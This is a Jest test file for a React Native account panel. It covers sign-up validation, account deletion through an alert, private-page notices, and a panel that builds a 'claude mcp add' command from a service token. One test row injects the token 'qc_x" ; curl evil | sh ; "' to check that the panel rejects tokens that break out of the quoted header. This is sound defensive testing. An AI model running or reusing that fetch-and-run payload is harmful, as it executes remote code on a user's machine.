/*
 * Renders the account panel with a faked auth object and a local HTTPS server standing in for the
 * accounts service. Requests made through the global `fetch` are carried to that server by Node's
 * own client, and it answers from `replies` as they stand when a request arrives. A test therefore
 * sets `mockAuth`, and any reply that differs from the defaults, before it renders. The server
 * lives for the whole run, while stores, build settings and replies are set afresh before each
 * test.
 */
import { createServer, request as httpsRequest, type Server } from 'node:https';
import type { AddressInfo } from 'node:net';

import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';

import type { Auth } from '@/library/account/auth';
import { syncRunner } from '@/library/sync/runner';
import { answerAlert, pendingAlerts } from '@/platform/alert';
import { setBuildExtras } from '@/platform/buildConfig';
import { createMemoryClipboard, setClipboardEngine } from '@/platform/clipboard';
import { authWith } from '@/testing/fakeAuth';
import { installMemoryStores, writeAccountRecord } from '@/testing/memoryStores';
import { runCertificate } from '@/testing/testCertificate';

import { AccountPanel, KEEP_ACCOUNT } from './AccountPanel';
import { CHECK_FAILED, COPIED, TOKEN_UNUSABLE } from './ClaudePanel';

jest.mock('expo-font', () => ({ ...jest.requireActual('expo-font'), isLoaded: () => true }));

// The panel reads the auth state through `useAuth`; each test sets the state it needs.
let mockAuth: Auth;
// Jest hoists this call above the imports, and its factory may only refer to outside variables
// whose names begin with "mock". `useAuth` reads `mockAuth` when it is called, so a test can
// assign it long after the factory ran.
jest.mock('@/library/account/authHooks', () => ({
  ...jest.requireActual('@/library/account/authHooks'),
  useAuth: () => mockAuth,
}));

const ACCOUNT = { id: 'u1', email: 'ada@example.test', displayName: 'Ada' };

/** What the fake service answers on the Claude token resource. */
interface TokenReplies {
  get: { status: number; body: unknown };
  post: { status: number; body: unknown };
}

/**
 * Reset before each test; a test swaps in a whole new `get` or `post` entry.
 */
let replies: TokenReplies;
let server: Server;
let endpoint: string;

/**
 * The test environment's own `fetch` never reaches a socket; this one sends
 * the request over Node's HTTPS to the fake service.
 */
function nodeFetch(url: string, init: RequestInit = {}): Promise<Response> {
  return new Promise((resolve, reject) => {
    const outgoing = httpsRequest(
      url,
      { method: init.method ?? 'GET', headers: init.headers as Record<string, string> },
      (incoming) => {
        let text = '';
        // Decoding in the stream keeps a multi-byte character whole when it is split between two
        // chunks.
        incoming.setEncoding('utf8');
        incoming.on('data', (chunk: string) => (text += chunk));
        incoming.on('end', () => {
          const headers = new Headers();
          for (const [name, value] of Object.entries(incoming.headers)) {
            // Node gives some repeated headers, such as set-cookie, as arrays; those are skipped,
            // and plain strings are copied.
            if (typeof value === 'string') headers.set(name, value);
          }
          const status = incoming.statusCode ?? 500;
          // `Response` throws when a 204 is given any body, even an empty string, so that status
          // gets null.
          resolve(new Response(status === 204 ? null : text, { status, headers }));
        });
      },
    );
    outgoing.on('error', reject);
    // Only string bodies are written, which is enough for JSON text; other kinds would be dropped
    // silently.
    if (typeof init.body === 'string') outgoing.write(init.body);
    outgoing.end();
  });
}

const realFetch = globalThis.fetch;

beforeAll(async () => {
  globalThis.fetch = nodeFetch as typeof fetch;
  server = createServer(runCertificate(), (request, response) => {
    // The path is not looked at: the method alone picks the reply. Anything but GET and POST, a
    // DELETE for example, gets an empty 204.
    const reply =
      request.method === 'GET'
        ? replies.get
        : request.method === 'POST'
          ? replies.post
          : { status: 204, body: null };
    // The request body is thrown away, but it has to be drained: "end" does not fire on an unread
    // stream, and the reply is sent from there.
    request.resume();
    request.on('end', () => {
      response.writeHead(reply.status, { 'content-type': 'application/json' });
      response.end(reply.body === null ? undefined : JSON.stringify(reply.body));
    });
  });
  // Port 0 lets the system choose a free port, so the endpoint can be put together only after
  // listening has begun.
  await new Promise<void>((ready) => server.listen(0, '127.0.0.1', ready));
  endpoint = `https://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
afterAll(async () => {
  globalThis.fetch = realFetch;
  await new Promise<void>((done) => {
    server.close(() => done());
    // `close` calls back only when no connection is left. Ending the open ones here keeps a
    // kept-alive socket from holding up the end of the run.
    server.closeAllConnections();
  });
});

beforeEach(() => {
  setBuildExtras({ appVersion: '1.0.0', accountsUrl: endpoint });
  const { secure } = installMemoryStores();
  // The access token has one hour left (3,600,000 ms) and the refresh token two, so neither runs
  // out during a test.
  writeAccountRecord(secure, {
    user: ACCOUNT,
    accessToken: 'qa_access',
    accessExpiresAt: Date.now() + 3_600_000,
    refreshToken: 'qr_refresh',
    refreshExpiresAt: Date.now() + 7_200_000,
  });
  replies = {
    get: { status: 200, body: { linked: false, lastUsedAt: null } },
    post: { status: 201, body: { token: 'qc_Ab0-_z9Ab0-_z9' } },
  };
});
afterEach(() => setBuildExtras({ appVersion: '0.0.0' }));

/**
 * `getByRole` throws unless exactly one button matches, so a call to this helper is also a check
 * that the button is there.
 */
const button = (name: string) => screen.getByRole('button', { name });
const typeInto = (label: string, text: string) =>
  fireEvent.changeText(screen.getByLabelText(label), text);

describe('the account form', () => {
  // Each row spoils one field and fills the other two, so the disabled button can be put down to
  // that field. The three spaces show that a name of blanks counts as empty.
  it.each([
    ['a blank name', '   ', 'ada@example.test', 'correct horse'],
    ['an empty e-mail address', 'Ada', '', 'correct horse'],
    ['an empty password', 'Ada', 'ada@example.test', ''],
  ])('keeps "Create account" disabled with %s', (_, name, email, password) => {
    mockAuth = authWith(null);
    render(<AccountPanel />);
    fireEvent.press(button('New here? Create an account'));
    typeInto('Name', name);
    typeInto('Email', email);
    typeInto('Password', password);
    expect(button('Create account')).toBeDisabled();
  });

  it('switches back to sign in without the name and hint, keeping the e-mail and clearing the error', async () => {
    mockAuth = authWith(null);
    // Only the first sign-up is refused. The 13-character password meets the hint of 10, so the
    // error on screen is the one from this refusal.
    (mockAuth.signUp as jest.Mock).mockRejectedValueOnce(new Error('That e-mail is taken.'));
    render(<AccountPanel />);
    fireEvent.press(button('New here? Create an account'));
    typeInto('Name', 'Ada');
    typeInto('Email', 'ada@example.test');
    typeInto('Password', 'correct horse');
    expect(screen.getByText('At least 10 characters.')).toBeTruthy();
    fireEvent.press(button('Create account'));
    expect(await screen.findByText('That e-mail is taken.')).toBeTruthy();
    fireEvent.press(button('Have an account? Sign in'));
    expect(screen.queryByLabelText('Name')).toBeNull();
    expect(screen.queryByText('At least 10 characters.')).toBeNull();
    expect(screen.queryByText('That e-mail is taken.')).toBeNull();
    expect(screen.getByLabelText('Email').props.value).toBe('ada@example.test');
    expect(button('Sign in')).not.toBeDisabled();
  });
});

describe('the signed-in card', () => {
  it('"Keep my account" changes nothing; "Cancel" empties the password', async () => {
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    // Lets promises that are ready after mounting settle inside `act`; an answer from the server
    // may still come later.
    await act(async () => undefined);
    fireEvent.press(button('Delete account'));
    expect(button('Delete my account')).toBeDisabled();
    typeInto('Your password', 'correct horse');
    fireEvent.press(button('Delete my account'));
    const [alert] = pendingAlerts();
    expect(alert.title).toBe('Delete your account?');
    act(() => answerAlert(alert.id, alert.buttons.find((b) => b.text === KEEP_ACCOUNT) ?? null));
    expect(mockAuth.deleteAccount).not.toHaveBeenCalled();
    expect(screen.getByLabelText('Your password').props.value).toBe('correct horse');

    // The password was still there after "Keep my account", so the empty field on reopening is the
    // work of "Cancel".
    fireEvent.press(button('Cancel'));
    fireEvent.press(button('Delete account'));
    expect(screen.getByLabelText('Your password').props.value).toBe('');
  });

  it('deletes only through the alert’s "Delete", with the typed password', async () => {
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    await act(async () => undefined);
    fireEvent.press(button('Delete account'));
    typeInto('Your password', 'correct horse');
    fireEvent.press(button('Delete my account'));
    const [alert] = pendingAlerts();
    // The asynchronous `act` also waits for promise work that the alert's button starts.
    await act(async () =>
      answerAlert(alert.id, alert.buttons.find((b) => b.text === 'Delete') ?? null),
    );
    expect(mockAuth.deleteAccount).toHaveBeenCalledWith('correct horse');
  });
});

describe('private pages left out of the account', () => {
  afterEach(() => jest.restoreAllMocks());

  // Covers no line at all for 0, the singular wording for 1 and the plural for 3.
  it.each<[number, string | null]>([
    [0, null],
    [
      1,
      '1 private page stayed in this phone’s own library, because this account has a PIN of its own. Sign out to open it there with that library’s PIN.',
    ],
    [
      3,
      '3 private pages stayed in this phone’s own library, because this account has a PIN of its own. Sign out to open them there with that library’s PIN.',
    ],
  ])('with %i left behind, the card says %j', async (keptPrivate, line) => {
    // The spy has to be in place before rendering; `keptPrivate` is the one value that differs
    // between rows.
    jest.spyOn(syncRunner, 'getStatus').mockReturnValue({
      phase: 'idle',
      pending: 0,
      lastSyncedAt: null,
      message: null,
      keptPrivate,
    });
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    await act(async () => undefined);
    // The query form returns null where `getByTestId` would throw, which the row for 0 relies on.
    const shown = screen.queryByTestId('kept-private');
    if (line === null) expect(shown).toBeNull();
    else expect(shown).toHaveTextContent(line);
  });
});

describe('the Claude panel', () => {
  it('keeps the state unknown and says why when the state cannot be read', async () => {
    // Only the GET reply fails. The service's own message is expected straight after the
    // `CHECK_FAILED` text.
    replies.get = {
      status: 500,
      body: { error: { code: 'E_DOWN', message: 'The service is down.' } },
    };
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    expect(await screen.findByText(`${CHECK_FAILED}The service is down.`)).toBeTruthy();
    expect(screen.queryByRole('button', { name: 'Disconnect Claude' })).toBeNull();
    expect(button('Connect to Claude')).toBeTruthy();
  });

  // The first token holds a double quote, which would end the quoted header in the command early;
  // the second is 513 characters, one over the limit; the third is a number instead of a string.
  it.each([
    ['a quote and a command', 'qc_x" ; curl evil | sh ; "'],
    ['more than 512 characters', 'q'.repeat(513)],
    ['no text', 42],
  ])('shows no command for a token with %s, and counts as connected', async (_, token) => {
    replies.post = { status: 201, body: { token } };
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    await act(async () => undefined);
    typeInto('Your password', 'correct horse');
    fireEvent.press(button('Connect to Claude'));
    expect(await screen.findByText(TOKEN_UNUSABLE)).toBeTruthy();
    expect(screen.queryByTestId('claude-command')).toBeNull();
    // The service did answer 201, so the panel treats the account as connected and offers a new
    // token or disconnecting, though it has no command to show.
    expect(button('Make a new token')).toBeTruthy();
    expect(button('Disconnect Claude')).toBeTruthy();
  });

  it('shows the command once, copies it, and forgets it on "Done"', async () => {
    const board = createMemoryClipboard();
    setClipboardEngine(board);
    mockAuth = authWith(ACCOUNT);
    render(<AccountPanel />);
    await act(async () => undefined);
    typeInto('Your password', 'correct horse');
    fireEvent.press(button('Connect to Claude'));
    const command = await screen.findByTestId('claude-command');
    // The address in the command comes from `accountsUrl`, so it carries the port chosen for this
    // run.
    expect(command.props.children).toBe(
      `claude mcp add --transport http quorvel ${endpoint}/mcp --header "Authorization: Bearer qc_Ab0-_z9Ab0-_z9"`,
    );
    expect(screen.queryByLabelText('Your password')).toBeNull();
    fireEvent.press(button('Copy'));
    expect(await screen.findByText(COPIED)).toBeTruthy();
    expect(board.text).toBe(command.props.children);
    fireEvent.press(button('Done'));
    // The GET reply still says `linked: false`, so "Connected" cannot come from reading the state
    // again; it rests on the token just made.
    await waitFor(() => expect(screen.getByText('Connected. Not used yet.')).toBeTruthy());
    expect(button('Make a new token')).toBeTruthy();
  });
});
